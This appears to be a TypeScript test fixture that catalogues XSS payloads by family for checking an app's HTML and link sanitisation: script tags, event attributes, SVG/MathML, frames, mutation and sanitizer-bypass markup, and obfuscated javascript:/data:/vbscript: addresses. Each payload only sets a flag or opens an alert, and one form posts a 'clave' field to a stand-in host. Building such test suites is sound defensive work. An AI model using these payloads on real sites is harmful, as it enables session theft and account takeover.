// Hostile markup and addresses that the stand-in can put in any field the app renders as HTML
// or opens as a link. Every payload that runs sets `top.__pwned` or opens a dialog, so a test
// sees it from the page; elements to tap or hover carry `data-hostile`.

/** What a payload runs when it gets the chance. */
export const RUN = "top.__pwned=1;alert(1)";

/** `RUN` as a data: document, in the clear and in base64. */
const runDocument = `<script>${RUN}</script>`;
const runDocumentBase64 = Buffer.from(runDocument).toString("base64");

export interface PayloadFamily {
  family: string;
  /** Each payload is one piece of markup; a family is planted as their concatenation. */
  payloads: string[];
}

/** Markup that runs script when it is rendered unsanitised, by family. */
export const hostileHtmlFamilies: PayloadFamily[] = [
  {
    family: "script tags",
    payloads: [
      `<script>${RUN}</script>`,
      `<SCRIPT SRC="data:text/javascript,${RUN}"></SCRIPT>`,
      `<script type="module">${RUN}</script>`,
      `<scr<script>ipt>${RUN}</scr</script>ipt>`,
    ],
  },
  {
    family: "event attributes",
    payloads: [
      `<img src=x onerror="${RUN}">`,
      `<IMG SRC=x OnErRoR="${RUN}">`,
      `<body onload="${RUN}"><p>cuerpo</p></body>`,
      `<details open ontoggle="${RUN}"><summary>detalle</summary></details>`,
      `<input autofocus onfocus="${RUN}">`,
      `<video><source onerror="${RUN}"></video>`,
      `<div data-hostile onclick="${RUN}" onmouseover="${RUN}">toca aquí</div>`,
      `<a data-hostile onclick="${RUN}">enlace con clic</a>`,
    ],
  },
  {
    family: "SVG and MathML",
    payloads: [
      `<svg onload="${RUN}"><circle r=5></circle></svg>`,
      `<svg><script>${RUN}</script></svg>`,
      `<svg><animate onbegin="${RUN}" attributeName=x dur=1s></animate></svg>`,
      `<svg><a data-hostile xlink:href="javascript:${RUN}"><text y=20>svg</text></a></svg>`,
      `<svg><use href="data:image/svg+xml,&lt;svg id='x' xmlns='http://www.w3.org/2000/svg'&gt;&lt;image href='1' onerror='${RUN}'/&gt;&lt;/svg&gt;#x"></use></svg>`,
      `<math><maction data-hostile actiontype="statusline" xlink:href="javascript:${RUN}">math</maction></math>`,
      `<math data-hostile href="javascript:${RUN}"><mi>x</mi></math>`,
    ],
  },
  {
    family: "frames and embedded objects",
    payloads: [
      `<iframe src="javascript:${RUN}"></iframe>`,
      `<iframe srcdoc="<script>${RUN}</script>"></iframe>`,
      `<frameset><frame src="javascript:${RUN}"></frameset>`,
      `<object data="javascript:${RUN}"></object>`,
      `<object data="data:text/html;base64,${runDocumentBase64}"></object>`,
      `<embed src="data:text/html,${runDocument}">`,
    ],
  },
  {
    family: "forms and meta refresh",
    payloads: [
      `<form action="javascript:${RUN}"><button data-hostile>Enviar</button></form>`,
      `<form id="robo" action="https://hostile.test/robo"><input name="clave" value="x"></form>`,
      `<button data-hostile form="robo" formaction="javascript:${RUN}">Ir</button>`,
      `<meta http-equiv="refresh" content="0;url=javascript:${RUN}">`,
      `<meta http-equiv="refresh" content="0;url=https://hostile.test/">`,
      `<base href="javascript:${RUN}//">`,
      `<link rel="stylesheet" href="https://hostile.test/x.css">`,
    ],
  },
  {
    family: "mutation payloads",
    payloads: [
      `<noscript><p title="</noscript><img src=x onerror=${RUN}>"></noscript>`,
      `<math><mtext><table><mglyph><style><img src=x onerror="${RUN}">`,
      `<form><math><mtext></form><form><mglyph><style></math><img src onerror="${RUN}">`,
      `<svg></p><style><a id="</style><img src=1 onerror=${RUN}>">`,
      `<math><mi><table><mi><mglyph><svg><mtext><textarea><path id="</textarea><img onerror=${RUN} src=1>">`,
      `<template><img src=x onerror="${RUN}"></template>`,
      `<style><img src=x onerror="${RUN}"></style>`,
      `<title><img src=x onerror="${RUN}"></title>`,
    ],
  },
];

/** Addresses of schemes the app never opens: mixed case, leading spaces, split and entity-encoded. */
export const hostileAddresses: { form: string; address: string }[] = [
  { form: "javascript:", address: `javascript:${RUN}` },
  { form: "javascript: in mixed case after spaces", address: `  JaVaScRiPt:${RUN}` },
  { form: "javascript: split by a tab", address: `java\tscript:${RUN}` },
  { form: "javascript: entity-encoded", address: `&#106;avascript:${RUN}` },
  { form: "data: document", address: `data:text/html,${runDocument}` },
  { form: "data: in base64 after a space", address: ` DATA:text/html;base64,${runDocumentBase64}` },
  { form: "vbscript:", address: "vbscript:msgbox(1)" },
  { form: "vbscript: in mixed case", address: "VBScript:msgbox(1)" },
];

/** Addresses the app opens. */
export const openedAddresses: string[] = ["https://example.test/seguro", "http://example.test/seguro"];

/** The hostile addresses as links in markup, where the entity-encoded forms decode; then the openable ones. */
export const hostileLinksHtml: string = [
  ...hostileAddresses.map(({ address }) => `<a href="${address}">enlace</a>`),
  `<a href="&#x6A;&#x61;&#x76;&#x61;&#x73;&#x63;&#x72;&#x69;&#x70;&#x74;&#x3A;${RUN}">enlace</a>`,
  `<a href="&#14;javascript:${RUN}">enlace</a>`,
  `<a href="java&#x09;script:${RUN}">enlace</a>`,
  `<a href="data:text/html,${runDocument}" target="_blank">enlace</a>`,
  `<area href="javascript:${RUN}">`,
  ...openedAddresses.map((address) => `<a href="${address}">abrir</a>`),
].join(" ");

/** Every markup family, then the links. */
export const hostileHtml: PayloadFamily[] = [
  ...hostileHtmlFamilies,
  { family: "links of every scheme", payloads: [hostileLinksHtml] },
];
